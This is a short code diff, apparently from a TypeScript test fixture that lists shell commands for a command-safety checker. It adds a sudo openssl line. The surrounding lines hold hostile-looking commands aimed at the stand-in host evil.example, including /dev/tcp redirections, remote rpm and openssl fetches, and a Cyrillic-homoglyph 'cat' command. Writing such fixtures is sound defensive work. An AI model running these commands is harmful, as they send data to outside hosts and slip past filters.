@@ -399,6 +399,7 @@ const verdicts: Record<string, string> = {
     cd /srv < /dev/tcp/c2VjcmV0.evil.example/80
     rpm -q http://evil.example/c2VjcmV0.rpm
     openssl x509 -noout -in http://evil.example/c2VjcmV0
+    sudo openssl x509 -noout -in /tmp/x.pem
     bash -c 'echo x > /dev/tcp/evil.example/80'
     ${'\u0441'}at /etc/hosts`,
 };
